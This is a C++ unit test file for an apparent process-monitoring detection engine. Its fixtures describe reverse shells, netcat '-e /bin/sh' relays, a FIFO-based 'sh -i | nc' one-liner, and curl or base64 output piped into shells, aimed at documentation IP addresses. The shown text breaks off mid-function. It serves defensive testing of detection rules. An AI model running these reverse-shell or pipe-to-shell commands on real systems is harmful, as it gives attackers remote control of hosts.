// SPDX-License-Identifier: MIT
// The process rule table on made-up processes in a made-up world: each rule
// with the variants it must catch and the look-alikes it must leave alone.

#include "rules/ProcessRules.h"

#include <QHash>
#include <QSet>

#include <gtest/gtest.h>

#include <cerrno>
#include <sys/socket.h>
#include <sys/stat.h>

using namespace tarnwick;
using namespace tarnwick::engine;

namespace {

// Checks the process rule table through processFindings on hand-built ProcessInfo values. A World
// of plain tables answers every question a RuleContext can ask. ruleCases builds named cases, each
// holding a process, its World, the rule ids expected in table order and the severity of the
// first. The parameterized test runs every case and compares ids, severity and finding fields. The
// shape test checks each table entry and that some case expects it to fire. Further tests drive
// upstreamProcess, scriptDescriptor, inlineProgram, scriptArgument and pipeFeederKind directly.
const FolderFacts kRootFolder{true, 0755, 0, false, {}, 0, false};
// kShm and kTmp differ from each other only in their fourth and last values, and from kRootFolder
// also in carrying a path and 01777. Cases pass them as a process's exeFolder or register them per
// path in World::folders.
const FolderFacts kShm{true, 01777, 0, true, QStringLiteral("/dev/shm"), 01777, true};
const FolderFacts kTmp{true, 01777, 0, false, QStringLiteral("/tmp"), 01777, false};
const FolderFacts kUserFolder{true, 0755, 1000, false, {}, 0, false};
// Folders a user made inside those places, and a user's own tmpfs folder.
const FolderFacts kShmSub{true, 0700, 1000, true, QStringLiteral("/dev/shm"), 01777, true};
// These repeat the path and the following mode and flag of the place they sit in, after leading
// values of their own. The subfolder and memory-folder cases expect shm-exec or writable-exec from
// them, just as from kShm and kTmp.
const FolderFacts kTmpSub{true, 0755, 1000, false, QStringLiteral("/tmp"), 01777, false};
const FolderFacts kUserMemory{true, 0700, 1000, true, QStringLiteral("/run/user/1000"), 0700, true};

// Encodes a pts index as a device number. Each major covers 256 minors from 136 up: pts 7 gives
// 136:7 and pts 300 gives 137:44. stdinWriters turns the pair back into the index.
StdioFacts tty(int pts = 0)
{
    StdioFacts f;
    f.kind = StdioFacts::Kind::tty;
    f.major = quint32(136 + pts / 256);
    f.minor = quint32(pts % 256);
    return f;
}

// Only the kind and inode are set, so two facts built with the same inode describe the two ends of
// one pipe to writersOn.
StdioFacts pipe(quint64 ino)
{
    StdioFacts f;
    f.kind = StdioFacts::Kind::pipe;
    f.ino = ino;
    return f;
}

// Same inode as pipe() but of kind fifo. writersOn labels a writer "FIFO" or "pipe" by the
// reader's kind.
StdioFacts fifo(quint64 ino)
{
    StdioFacts f = pipe(ino);
    f.kind = StdioFacts::Kind::fifo;
    return f;
}

// A connected TCP socket; `peer` empty leaves the peer to the socket tables.
StdioFacts sock(quint64 ino, const QString& peer = {}, quint16 port = 4444, int family = AF_INET)
{
    // With no peer, peerKnown stays false and the rule must ask ctx.inetPeer, that is
    // World::sockets. With a peer, the facts carry it themselves, as for a process that has
    // already left the socket tables.
    StdioFacts f;
    f.kind = StdioFacts::Kind::socket;
    f.ino = ino;
    f.family = family;
    f.sockType = SOCK_STREAM;
    if (!peer.isEmpty()) {
        f.peerKnown = true;
        f.peerAddr = peer;
        f.peerPort = port;
    }
    return f;
}

// The parent pid is 1, and all three standard streams are pts 0.
ProcessInfo proc(qint64 pid, const QString& exe, const QStringList& argv, const FolderFacts& folder = kRootFolder)
{
    ProcessInfo p;
    p.pid = pid;
    p.ppid = 1;
    // Derived from the pid, so each pid has its own start time. The table test checks that a
    // finding carries it.
    p.startTime = 1000 + quint64(pid);
    p.exe = exe;
    p.exeReadable = true;
    // Unique per pid: pid 85 gets FileId{1, 850}. downloadedProgramRun keys its download mark on
    // this id.
    p.exeId = FileId{1, quint64(pid) * 10};
    p.exeFolder = folder;
    // The basename, cut to 15 characters, the length the kernel keeps for a command name.
    p.comm = exe.mid(exe.lastIndexOf(QLatin1Char('/')) + 1).left(15);
    p.argv = argv;
    p.fds = {tty(), tty(), tty()};
    return p;
}

// Everything the rules may ask, answered from plain tables.
struct World {
    QHash<quint64, InetPeer> sockets;        // socket inode -> peer in the socket tables
    QHash<qint64, ExeRoles> roles;           // pid -> code roles of its executable
    QHash<qint64, QString> copies;           // pid -> the file its executable copies
    QHash<qint64, QSet<int>> trust;          // pid -> trust roles (ExeRole values)
    QList<ProcessInfo> others;               // the processes around it
    QHash<int, qint64> terminals;            // pts index -> pid of the master's holder
    QHash<qint64, QString> links;            // pid -> the connection it holds
    QHash<qint64, QSet<quint64>> pipesHeld;  // pid -> pipes among its descriptors
    QHash<qint64, QList<ProcessInfo>> captured; // parent pid -> captured feeders
    QHash<qint64, QHash<int, quint64>> fdPipes; // pid -> fd -> pipe inode
    QHash<QString, FolderFacts> folders;     // folder -> facts (root 0755 otherwise)
    QSet<QString> owned;                     // paths a package owns
    // pid -> the process that created its memfd, which ctx.memfdCreator answers.
    QHash<qint64, ProcessInfo> memfdCreators;
    QHash<QString, FileId> ids;              // path -> file id
    // file id -> download mark, which ctx.downloaded answers.
    QHash<FileId, DownloadMark> downloads;
    QHash<qint64, QList<ProcessInfo>> ancestry; // pid -> its ancestors, parent first
    QSet<quint16> listening;                 // TCP ports listened on
    QHash<qint64, QList<StdioFacts>> reads;  // pid -> pipes and FIFOs it opened for reading
    QHash<quint64, qint64> unixPeers;        // UNIX socket inode -> pid holding its other end
    QHash<QPair<qint64, int>, FdTarget> fdTargets; // (pid, fd) -> what the descriptor is
    // What ctx.parent holds. Cases that set it do not change the process's own ppid.
    std::optional<ProcessInfo> parent;
    // Which event the rules are run for. Rules bound to other triggers must stay silent, as the
    // connect, act and recheck cases show.
    RuleTrigger trigger = RuleTrigger::exec;
    std::optional<InetPeer> connection;
    std::optional<ProcessAct> act;

    // The role is recorded only when non-zero. The process joins `others`, the set every writer
    // lookup searches.
    ProcessInfo& add(const ProcessInfo& p, ExeRoles r = 0)
    {
        if (r)
            roles.insert(p.pid, r);
        others << p;
        return others.back();
    }

    // The processes writing into the pipe, FIFO or UNIX socket `f`.
    QList<LinkedProcess> writersOn(const StdioFacts& f, qint64 except) const
    {
        // For an AF_UNIX socket the writer is whoever holds the other end, found through
        // unixPeers. A missing inode yields pid 0, which matches no process here.
        QList<LinkedProcess> out;
        if (f.kind == StdioFacts::Kind::socket && f.family == AF_UNIX) {
            for (const ProcessInfo& o : others) {
                if (unixPeers.value(f.ino) == o.pid)
                    out << LinkedProcess{o, QStringLiteral("UNIX socket")};
            }
            return out;
        }
        const QString ch = f.channel();
        for (const ProcessInfo& o : others) {
            // Only the stdout and stderr of other processes count as writers. A process writing on
            // another descriptor must be reached through `reads` or `fdPipes`. `except` keeps the
            // reader from being its own writer.
            if (!ch.isEmpty() && o.pid != except && (o.fds[1].channel() == ch || o.fds[2].channel() == ch))
                out << LinkedProcess{o, f.kind == StdioFacts::Kind::pipe ? QStringLiteral("pipe") : QStringLiteral("FIFO")};
        }
        return out;
    }

    // Every callback captures `this`, so the World must outlive the context, and later changes to
    // the World are visible through it.
    RuleContext context() const
    {
        RuleContext ctx;
        ctx.trigger = trigger;
        ctx.connection = connection;
        ctx.act = act;
        // Returns the ancestors recorded for the asked process, parent first, or an empty list.
        ctx.ancestors = [this](const ProcessInfo& q) { return ancestry.value(q.pid); };
        ctx.listensOn = [this](quint16 port) { return listening.contains(port); };
        ctx.parent = parent;
        // Ignores the pid and looks the inode up in `sockets` alone.
        ctx.inetPeer = [this](qint64, quint64 ino) -> std::optional<InetPeer> {
            if (const auto it = sockets.constFind(ino); it != sockets.constEnd())
                return *it;
            return std::nullopt;
        };
        ctx.codeRoles = [this](const ProcessInfo& q) { return roles.value(q.pid); };
        ctx.copyOf = [this](const ProcessInfo& q) { return copies.value(q.pid); };
        ctx.hasRole = [this](const ProcessInfo& q, ExeRole r) { return trust.value(q.pid).contains(int(r)); };
        // For a terminal, the device numbers are turned back into a pts index and the master's
        // holder is looked up in `terminals`. tty(7) is 136:7, so the index is (136-136)*256+7 =
        // 7. Any other stdin goes through writersOn.
        ctx.stdinWriters = [this](const ProcessInfo& q) {
            QList<LinkedProcess> out;
            if (q.fds[0].kind == StdioFacts::Kind::tty) {
                const int index = int((q.fds[0].major - 136) * 256 + q.fds[0].minor);
                for (const ProcessInfo& o : others) {
                    if (terminals.value(index) == o.pid)
                        out << LinkedProcess{o, QStringLiteral("terminal")};
                }
                return out;
            }
            return writersOn(q.fds[0], q.pid);
        };
        // Writers of stdin plus writers of every pipe or FIFO listed in `reads`, which lets a walk
        // pass through a process that reads a FIFO on a descriptor of its own.
        ctx.upstreamWriters = [this](const ProcessInfo& q) {
            QList<LinkedProcess> out = writersOn(q.fds[0], q.pid);
            for (const StdioFacts& f : reads.value(q.pid))
                out << writersOn(f, q.pid);
            return out;
        };
        ctx.fdTarget = [this](const ProcessInfo& q, int fd) -> std::optional<FdTarget> {
            if (const auto it = fdTargets.constFind({q.pid, fd}); it != fdTargets.constEnd())
                return *it;
            return std::nullopt;
        };
        // Only processes listed in `links` hold a connection. The rest count as offline, which is
        // how the "offline" variants are made.
        ctx.remoteLink = [this](const ProcessInfo& q) -> std::optional<InetPeer> {
            if (links.contains(q.pid))
                return InetPeer{links.value(q.pid), false};
            return std::nullopt;
        };
        ctx.holdsPipe = [this](const ProcessInfo& h, quint64 ino) { return pipesHeld.value(h.pid).contains(ino); };
        ctx.capturedFeeders = [this](const ProcessInfo& p) { return captured.value(p.pid); };
        // Looks up the pipe inode behind descriptor `fd` and returns the processes whose stdout is
        // that pipe. A missing entry gives inode 0 and no writers.
        ctx.fdWriters = [this](const ProcessInfo& q, int fd) {
            QList<LinkedProcess> out;
            const quint64 ino = fdPipes.value(q.pid).value(fd);
            for (const ProcessInfo& o : others) {
                if (ino && o.fds[1].kind == StdioFacts::Kind::pipe && o.fds[1].ino == ino)
                    out << LinkedProcess{o, QStringLiteral("pipe")};
            }
            return out;
        };
        ctx.packageOwns = [this](const QString& path) { return owned.contains(path); };
        ctx.memfdCreator = [this](const ProcessInfo& q) -> std::optional<ProcessInfo> {
            if (memfdCreators.contains(q.pid))
                return memfdCreators.value(q.pid);
            return std::nullopt;
        };
        ctx.downloaded = [this](const FileId& id) -> std::optional<DownloadMark> {
            if (downloads.contains(id))
                return downloads.value(id);
            return std::nullopt;
        };
        // Any folder not registered in `folders` is answered as kRootFolder.
        ctx.folderOf = [this](const QString& dir) { return folders.value(dir, kRootFolder); };
        // An unknown path gives a default FileId.
        ctx.fileIdOf = [this](const QString& path) { return ids.value(path); };
        return ctx;
    }
};

constexpr ExeRoles kShell = roleBit(ExeRole::shell);
constexpr ExeRoles kInterp = roleBit(ExeRole::interpreter);
constexpr ExeRoles kRelay = roleBit(ExeRole::relay);
constexpr ExeRoles kDownloader = roleBit(ExeRole::downloader);
constexpr ExeRoles kDecoder = roleBit(ExeRole::decoder);
// One executable holding four roles. The busybox cases show that its argv decides which of them
// applies.
constexpr ExeRoles kBusybox = kShell | kRelay | kDownloader | kDecoder;

struct RuleCase {
    const char* name;
    ProcessInfo p;
    World world;
    QStringList rules;   // expected rule ids, in table order
    Severity severity;   // of the first
};

// Builds the list afresh on each call. Both the parameterized suite and the shape test call it.
QList<RuleCase> ruleCases()
{
    QList<RuleCase> cases;
    // The default severity "info" only matters for cases that expect no rule, and the table test
    // stops before checking severity for those.
    auto add = [&](const char* name, const ProcessInfo& p, const World& w, const QStringList& rules,
                   Severity sev = Severity::info) { cases << RuleCase{name, p, w, rules, sev}; };
    const QStringList none;

    // --- driven over a socket -------------------------------------------
    {
        // Socket 777 gets a peer only in this table, while sock(777) carries none, so the rules
        // must learn the peer through ctx.inetPeer.
        World w;
        w.roles.insert(10, kShell);
        w.sockets.insert(777, InetPeer{QStringLiteral("127.0.0.1:4444"), false});
        ProcessInfo bash = proc(10, QStringLiteral("/usr/bin/bash"), {QStringLiteral("bash"), QStringLiteral("-i")});
        bash.fds = {sock(777), sock(777), sock(777)};
        add("shellOnTcpSocket", bash, w, {QStringLiteral("reverse-shell")}, Severity::critical);

        // The kernel's record alone: the process has already gone from the
        // socket tables.
        World gone;
        // No socket table here. Stdin and stdout carry the peer themselves, and stderr stays a
        // terminal, yet reverse-shell is still expected.
        gone.roles.insert(10, kShell);
        ProcessInfo shortLived = bash;
        shortLived.fds = {sock(5, QStringLiteral("203.0.113.9")), sock(5, QStringLiteral("203.0.113.9")), tty()};
        add("shellOnSocketFromTheKernelsRecord", shortLived, gone, {QStringLiteral("reverse-shell")}, Severity::critical);

        // A copy of bash under any name is a shell by its content.
        World copy = w;
        copy.roles.insert(40, kShell);
        // The path and an argv of "-bash" name no shell. Pid 40's shell role comes from
        // `copy.roles` alone.
        ProcessInfo renamed = proc(40, QStringLiteral("/usr/local/sbin/updater"), {QStringLiteral("-bash")});
        renamed.fds = bash.fds;
        add("renamedShellOnTcp", renamed, copy, {QStringLiteral("reverse-shell")}, Severity::critical);

        // Pid 41 has no role in `w`, so on the same sockets it falls to driven-program at high
        // instead of reverse-shell.
        ProcessInfo cat = proc(41, QStringLiteral("/usr/bin/cat"), {QStringLiteral("cat")});
        cat.fds = bash.fds;
        add("otherProgramOnTcpIsHigh", cat, w, {QStringLiteral("driven-program")}, Severity::high);

        World accepted = w;
        // Socket 999's peer has its second value set to true. The non-shell on it yields nothing,
        // while bindShell on the same sockets still yields reverse-shell.
        accepted.sockets.insert(999, InetPeer{QStringLiteral("203.0.113.7:50000"), true});
        ProcessInfo service = cat;
        service.fds = {sock(999), sock(999), tty()};
        add("serviceOnAcceptedConnection", service, accepted, none);
        ProcessInfo bindShell = bash;
        bindShell.fds = service.fds;
        add("shellOnAcceptedConnectionIsABindShell", bindShell, accepted, {QStringLiteral("reverse-shell")}, Severity::critical);
        // A CGI script on the client's connection serves a request: its
        // program is a file, not what the socket sends.
        ProcessInfo cgi = proc(12, QStringLiteral("/usr/bin/dash"), {QStringLiteral("sh"), QStringLiteral("/srv/www/hello.cgi")});
        cgi.fds = service.fds;
        World cgiWorld = accepted;
        cgiWorld.roles.insert(12, kShell);
        add("cgiScriptOnAcceptedConnection", cgi, cgiWorld, none);
        // Same process, but argv holds only the script path and `script` is set, the form of a
        // program started through its #! line.
        ProcessInfo kernelScript = cgi;
        kernelScript.argv = {QStringLiteral("/srv/www/hello.cgi")};
        kernelScript.script = QStringLiteral("/srv/www/hello.cgi");
        add("hashBangScriptOnAcceptedConnection", kernelScript, cgiWorld, none);
        // Gone from the socket tables: the kernel's record says accepted.
        World goneCgi;
        goneCgi.roles.insert(12, kShell);
        goneCgi.roles.insert(10, kShell);
        ProcessInfo lateCgi = cgi;
        lateCgi.fds = {sock(5, QStringLiteral("203.0.113.7"), 50000), sock(5, QStringLiteral("203.0.113.7"), 50000), tty()};
        lateCgi.fds[0].accepted = lateCgi.fds[1].accepted = true;
        add("cgiScriptJudgedFromTheKernelsRecord", lateCgi, goneCgi, none);
        ProcessInfo lateBind = bash;
        lateBind.fds = lateCgi.fds;
        add("bindShellJudgedFromTheKernelsRecord", lateBind, goneCgi, {QStringLiteral("reverse-shell")}, Severity::critical);
        // Not marked by the kernel, but a listener on its own port.
        World listener = goneCgi;
        listener.listening.insert(8080);
        ProcessInfo byPort = cgi;
        byPort.fds = {sock(6, QStringLiteral("203.0.113.7"), 50000), sock(6, QStringLiteral("203.0.113.7"), 50000), tty()};
        byPort.fds[0].localPort = byPort.fds[1].localPort = 8080;
        add("cgiScriptOnAListenersPort", byPort, listener, none);
        add("cgiScriptWithoutAListenerIsAReverseShell", byPort, goneCgi, {QStringLiteral("reverse-shell")}, Severity::critical);

        // AF_UNIX sockets with no entry in unixPeers, on which the shell yields nothing.
        ProcessInfo unixSock = bash;
        unixSock.fds = {sock(888, {}, 0, AF_UNIX), sock(888, {}, 0, AF_UNIX), tty()};
        add("shellOnUnixSocketIsJournald", unixSock, w, none);
        ProcessInfo split = bash;
        split.fds[1] = sock(778);
        // Stdout moved to socket 778 while stdin and stderr stay on 777, and nothing is expected.
        add("stdinAndStdoutOnDifferentSockets", split, w, none);
        ProcessInfo onlyOut = proc(11, QStringLiteral("/usr/bin/python3.11"), {QStringLiteral("python3"), QStringLiteral("x.py")});
        onlyOut.fds[1] = sock(777);
        add("onlyStdoutOnTcpIsNoReverseShell", onlyOut, w, none);

        // The same bash and sockets judged again under the stdio trigger must give the same
        // finding as at exec.
        World stdio = w;
        stdio.trigger = RuleTrigger::stdio;
        add("dupOntoStdioIsCheckedAgain", bash, stdio, {QStringLiteral("reverse-shell")}, Severity::critical);
    }

    // --- shells fed through pipes, FIFOs and terminals --------------------
    {
        // The relay nc reads pipe 31, which the shell writes on stdout and stderr, and writes FIFO
        // 30, the shell's stdin. writersOn reaches nc through its stdout. Its relay role and its
        // entry in `links` make the channel interactive.
        World w;
        w.roles.insert(20, kShell);
        ProcessInfo nc = proc(21, QStringLiteral("/usr/bin/nc.openbsd"), {QStringLiteral("nc"), QStringLiteral("203.0.113.9"), QStringLiteral("4444")});
        nc.fds = {pipe(31), fifo(30), tty()};
        w.add(nc, kRelay);
        w.links.insert(21, QStringLiteral("203.0.113.9:4444"));
        ProcessInfo sh = proc(20, QStringLiteral("/usr/bin/dash"), {QStringLiteral("sh"), QStringLiteral("-i")});
        sh.fds = {fifo(30), pipe(31), pipe(31)};
        add("interactiveShellFedByARelayThroughAFifo", sh, w, {QStringLiteral("interactive-channel")}, Severity::critical);

        // Same facts under the neighbor trigger, so the finding must also come when the relay side
        // changes after the shell started.
        World later = w;
        later.trigger = RuleTrigger::neighbor;
        add("relayConnectingAfterTheShellStarted", sh, later, {QStringLiteral("interactive-channel")}, Severity::critical);

        // With `links` cleared, nc's relay role and the FIFO alone give nothing.
        World offline = w;
        offline.links.clear();
        add("fifoFromAProgramWithoutAConnection", sh, offline, none);

        // An "sh -c sort" on the same FIFO gives nothing, unlike the bare "sh -i" that reads its
        // commands from the relay.
        ProcessInfo shc = sh;
        shc.argv = {QStringLiteral("sh"), QStringLiteral("-c"), QStringLiteral("sort")};
        add("shellRunningItsOwnCommandOnAFifo", shc, w, none);

        // A pty relay that leaves its own standard streams alone.
        World pty = w;
        pty.others.clear();
        ProcessInfo py = proc(22, QStringLiteral("/usr/bin/python3.11"), {QStringLiteral("python3"), QStringLiteral("-c"), QStringLiteral("import pty…")});
        pty.add(py, kInterp);
        pty.terminals.insert(7, 22);
        pty.links.insert(22, QStringLiteral("203.0.113.9:443"));
        ProcessInfo ptyShell = proc(23, QStringLiteral("/usr/bin/bash"), {QStringLiteral("bash")});
        ptyShell.fds = {tty(7), tty(7), tty(7)};
        pty.roles.insert(23, kShell);
        add("shellOnAPtyHeldByAConnectedInterpreter", ptyShell, pty, {QStringLiteral("interactive-channel")}, Severity::critical);

        // An SSH login: the master's holder is a login service.
        World ssh = pty;
        ssh.trust.insert(22, {int(ExeRole::loginService)});
        add("sshLoginShell", ptyShell, ssh, none);

        // A download piped into a shell is the download rule's.
        World dl;
        ProcessInfo curl = proc(24, QStringLiteral("/usr/bin/curl"), {QStringLiteral("curl"), QStringLiteral("-s"), QStringLiteral("http://x")});
        curl.fds = {tty(), pipe(40), tty()};
        dl.add(curl, kDownloader);
        dl.links.insert(24, QStringLiteral("203.0.113.5:80"));
        ProcessInfo fed = proc(25, QStringLiteral("/usr/bin/dash"), {QStringLiteral("sh")});
        fed.fds = {pipe(40), tty(), tty()};
        add("downloadPipedIntoAShell", fed, dl, {QStringLiteral("piped-download")}, Severity::high);

        // No connection anywhere in this World. A decoding base64 -d feeding the shell through
        // pipe 42 is enough for piped-payload.
        World dec;
        ProcessInfo b64 = proc(26, QStringLiteral("/usr/bin/base64"), {QStringLiteral("base64"), QStringLiteral("-d")});
        b64.fds = {pipe(41), pipe(42), tty()};
        dec.add(b64, kDecoder);
        ProcessInfo decShell = fed;
        decShell.fds[0] = pipe(42);
        add("decoderPipedIntoAShellEvenAfterItExited", decShell, dec, {QStringLiteral("piped-payload")}, Severity::high);
        // base64 -d feeds gzip through pipe 43, and gzip feeds the shell through pipe 44. gzip has
        // no role, and the walk must pass through it to the decoder.
        World chain;
        ProcessInfo b64b = b64;
        b64b.fds = {pipe(41), pipe(43), tty()};
        chain.add(b64b, kDecoder);
        ProcessInfo gunzip = proc(27, QStringLiteral("/usr/bin/gzip"), {QStringLiteral("gunzip")});
        gunzip.fds = {pipe(43), pipe(44), tty()};
        chain.add(gunzip);
        ProcessInfo chainShell = fed;
        chainShell.fds[0] = pipe(44);
        add("decoderThroughADecompressorIntoAShell", chainShell, chain, {QStringLiteral("piped-payload")}, Severity::high);
        // xxd -r -p into the shell is treated as a decoder feeding it.
        World hex;
        ProcessInfo xxd = proc(28, QStringLiteral("/usr/bin/xxd"), {QStringLiteral("xxd"), QStringLiteral("-r"), QStringLiteral("-p")});
        xxd.fds = {tty(), pipe(45), tty()};
        hex.add(xxd, kDecoder);
        ProcessInfo hexShell = fed;
        hexShell.fds[0] = pipe(45);
        add("hexDecoderIntoAShell", hexShell, hex, {QStringLiteral("piped-payload")}, Severity::high);
        // The decoder role is kept but argv becomes "-w0". Expecting nothing shows that the
        // arguments, not the role, make base64 a decoder.
        World encode;
        ProcessInfo b64e = b64;
        b64e.argv = {QStringLiteral("base64"), QStringLiteral("-w0")};
        encode.add(b64e, kDecoder);
        add("encoderIntoAShellIsHarmless", decShell, encode, none);
    }

    // --- channels of several hops -------------------------------------------
    {
        // nc | cat | sh
        World w;
        w.roles.insert(50, kShell);
        ProcessInfo nc = proc(51, QStringLiteral("/usr/bin/nc.openbsd"), {QStringLiteral("nc"), QStringLiteral("203.0.113.9"), QStringLiteral("4444")});
        nc.fds = {tty(), pipe(60), tty()};
        w.add(nc, kRelay);
        w.links.insert(51, QStringLiteral("203.0.113.9:4444"));
        ProcessInfo cat = proc(52, QStringLiteral("/usr/bin/cat"), {QStringLiteral("cat")});
        cat.fds = {pipe(60), pipe(61), tty()};
        w.add(cat);
        ProcessInfo sh = proc(50, QStringLiteral("/usr/bin/dash"), {QStringLiteral("sh")});
        sh.fds = {pipe(61), tty(), tty()};
        add("shellFedThroughCatFromAConnectedRelay", sh, w, {QStringLiteral("interactive-channel")}, Severity::critical);

        // The same pipeline with no connection anywhere gives nothing.
        World offline = w;
        offline.links.clear();
        add("localPipelineIntoAShellWithNoConnectionAnywhere", sh, offline, none);

        // cat file | grep x | sh -c 'wc -l': the shell runs its own text.
        ProcessInfo wc = sh;
        wc.argv = {QStringLiteral("sh"), QStringLiteral("-c"), QStringLiteral("wc -l")};
        add("pipelineIntoAShellRunningItsOwnText", wc, w, none);

        // mkfifo f; cat f | sh -i 2>&1 | nc host port > f: cat reads the
        // FIFO on a descriptor of its own.
        World fifoCat = w;
        fifoCat.others.clear();
        ProcessInfo ncF = nc;
        ncF.fds = {pipe(62), fifo(63), tty()};
        fifoCat.add(ncF, kRelay);
        ProcessInfo catF = cat;
        catF.argv << QStringLiteral("f");
        catF.fds = {tty(), pipe(61), tty()};
        fifoCat.add(catF);
        fifoCat.reads.insert(52, {fifo(63)});
        ProcessInfo shI = sh;
        shI.argv << QStringLiteral("-i");
        shI.fds = {pipe(61), pipe(62), pipe(62)};
        add("interactiveShellFedByCatReadingARelaysFifo", shI, fifoCat, {QStringLiteral("interactive-channel")}, Severity::critical);

        // A python relay between a TCP socket and a socketpair whose other
        // end is the shell's standard streams.
        World pair;
        pair.roles.insert(54, kShell);
        ProcessInfo relay = proc(53, QStringLiteral("/usr/bin/python3.11"), {QStringLiteral("python3"), QStringLiteral("relay.py")});
        pair.add(relay, kInterp);
        pair.links.insert(53, QStringLiteral("203.0.113.9:443"));
        pair.unixPeers.insert(71, 53);
        ProcessInfo pairShell = proc(54, QStringLiteral("/usr/bin/dash"), {QStringLiteral("sh"), QStringLiteral("-i")});
        StdioFacts unixEnd = sock(71, {}, 0, AF_UNIX);
        pairShell.fds = {unixEnd, unixEnd, unixEnd};
        add("shellOnASocketpairOfAConnectedRelay", pairShell, pair, {QStringLiteral("interactive-channel")}, Severity::critical);

        // nc … | script -qc sh: a pty whose master holder reads a relay.
        World ptyHop;
        ptyHop.roles.insert(56, kShell);
        ProcessInfo ncP = nc;
        ncP.fds = {tty(), pipe(64), tty()};
        ptyHop.add(ncP, kRelay);
        ptyHop.links.insert(51, QStringLiteral("203.0.113.9:4444"));
        ProcessInfo scr = proc(55, QStringLiteral("/usr/bin/script"), {QStringLiteral("script"), QStringLiteral("-qc"), QStringLiteral("sh")});
        scr.fds = {pipe(64), tty(), tty()};
        ptyHop.add(scr);
        ptyHop.terminals.insert(9, 55);
        ProcessInfo ptyShell = proc(56, QStringLiteral("/usr/bin/dash"), {QStringLiteral("sh")});
        ptyShell.fds = {tty(9), tty(9), tty(9)};
        add("shellOnAPtyWhoseHolderReadsAConnectedRelay", ptyShell, ptyHop, {QStringLiteral("interactive-channel")}, Severity::critical);

        // curl | tee log | sh: a download, however many hops.
        World dl;
        dl.roles.insert(50, kShell);
        ProcessInfo curl = proc(57, QStringLiteral("/usr/bin/curl"), {QStringLiteral("curl"), QStringLiteral("-s"), QStringLiteral("http://x")});
        curl.fds = {tty(), pipe(60), tty()};
        dl.add(curl, kDownloader);
        dl.links.insert(57, QStringLiteral("203.0.113.5:80"));
        dl.add(cat);
        add("downloadThroughTeeIntoAShell", sh, dl, {QStringLiteral("piped-download")}, Severity::high);
    }
    {
        // bash /proc/self/fd/3 3<script, python3 /proc/self/fd/5 of a
        // deleted file, bash /dev/fd/3 of a download, of a socket.
        World w;
        w.roles.insert(80, kShell);
        w.folders.insert(QStringLiteral("/dev/shm"), kShm);
        w.folders.insert(QStringLiteral("/home/u"), kUserFolder);
        ProcessInfo bash = proc(80, QStringLiteral("/usr/bin/bash"), {QStringLiteral("bash"), QStringLiteral("/proc/self/fd/3")});
        World shm = w;
        shm.fdTargets.insert({80, 3}, FdTarget{FdTarget::Kind::file, QStringLiteral("/dev/shm/x.sh"), false, FileId{9, 1}, 0});
        add("scriptByDescriptorFromSharedMemory", bash, shm, {QStringLiteral("shm-exec")}, Severity::critical);

        World home = w;
        home.fdTargets.insert({80, 3}, FdTarget{FdTarget::Kind::file, QStringLiteral("/home/u/run.sh"), false, FileId{9, 2}, 0});
        add("scriptByDescriptorFromAHomeFolder", bash, home, none);

        // The argv names the process's own pid (80) instead of "self". The target's true third
        // value turns the finding into deleted-exe.
        ProcessInfo py = proc(80, QStringLiteral("/usr/bin/python3.11"), {QStringLiteral("python3"), QStringLiteral("/proc/80/fd/5")});
        World gone = w;
        gone.roles.insert(80, kInterp);
        gone.fdTargets.insert({80, 5}, FdTarget{FdTarget::Kind::file, QStringLiteral("/home/u/x.py"), true, FileId{9, 3}, 0});
        add("deletedScriptByItsOwnDescriptor", py, gone, {QStringLiteral("deleted-exe")}, Severity::critical);

        // Another process's descriptor is not a script this one was given.
        ProcessInfo other = py;
        other.argv = {QStringLiteral("python3"), QStringLiteral("/proc/81/fd/5")};
        World otherFd = gone;
        otherFd.fdTargets.insert({80, 5}, gone.fdTargets.value({80, 5}));
        add("anotherProcessesDescriptorIsNoScriptOfItsOwn", other, otherFd, none);

        // The target lies in /home/u, so no location rule fires. Its file id {9,4} carries a
        // download mark, which gives downloaded-exec.
        ProcessInfo devFd = bash;
        devFd.argv = {QStringLiteral("bash"), QStringLiteral("/dev/fd/3")};
        World dl = w;
        dl.fdTargets.insert({80, 3}, FdTarget{FdTarget::Kind::file, QStringLiteral("/home/u/dl.sh"), false, FileId{9, 4}, 0});
        dl.downloads.insert(FileId{9, 4}, DownloadMark{QStringLiteral("curl"), 77, QStringLiteral("/home/u/dl.sh")});
        add("downloadedScriptByDescriptor", devFd, dl, {QStringLiteral("downloaded-exec")}, Severity::high);

        // A socket target carries no path, only inode 888, resolved through `sockets` to a remote
        // peer.
        World net = w;
        net.fdTargets.insert({80, 3}, FdTarget{FdTarget::Kind::socket, {}, false, {}, 888});
        net.sockets.insert(888, InetPeer{QStringLiteral("203.0.113.9:80"), false});
        add("scriptReadStraightFromAConnection", devFd, net, {QStringLiteral("substituted-payload")}, Severity::high);
    }

    // --- relays -------------------------------------------------------------
    {
        // Socat as the parent, given through ctx.parent, with the relay role. Its shell child
        // gives relay-shell.
        World w;
        w.roles.insert(17, kShell);
        w.roles.insert(15, kRelay);
        w.parent = proc(15, QStringLiteral("/usr/bin/socat"), {QStringLiteral("socat")});
        add("shellUnderSocat", proc(17, QStringLiteral("/usr/bin/dash"), {QStringLiteral("/bin/sh")}), w,
            {QStringLiteral("relay-shell")}, Severity::critical);
        // Busybox with every role gives relay-shell when started as "nc -lp 9", and nothing when
        // started as "busybox sh".
        World bb = w;
        bb.roles.insert(15, kBusybox);
        bb.parent = proc(15, QStringLiteral("/usr/bin/busybox"), {QStringLiteral("nc"), QStringLiteral("-lp"), QStringLiteral("9")});
        add("shellUnderBusyboxActingAsNc", proc(17, QStringLiteral("/usr/bin/dash"), {QStringLiteral("sh")}), bb,
            {QStringLiteral("relay-shell")}, Severity::critical);
        World bbsh = bb;
        bbsh.parent = proc(15, QStringLiteral("/usr/bin/busybox"), {QStringLiteral("busybox"), QStringLiteral("sh")});
        add("shellUnderBusyboxShell", proc(17, QStringLiteral("/usr/bin/dash"), {QStringLiteral("sh")}), bbsh, none);

        // No roles in `plain`. netcat-exec here comes from the argv: "-e" given alone or inside
        // "-nve", and socat's EXEC address. A listen-only nc and a TCP-to-TCP socat give nothing.
        World plain;
        add("ncExec", proc(12, QStringLiteral("/usr/bin/nc.traditional"), {QStringLiteral("nc"), QStringLiteral("-e"), QStringLiteral("/bin/sh"), QStringLiteral("h"), QStringLiteral("1")}),
            plain, {QStringLiteral("netcat-exec")}, Severity::high);
        add("ncatExecCluster", proc(13, QStringLiteral("/usr/bin/ncat"), {QStringLiteral("ncat"), QStringLiteral("-nve"), QStringLiteral("/bin/sh"), QStringLiteral("h"), QStringLiteral("1")}),
            plain, {QStringLiteral("netcat-exec")}, Severity::high);
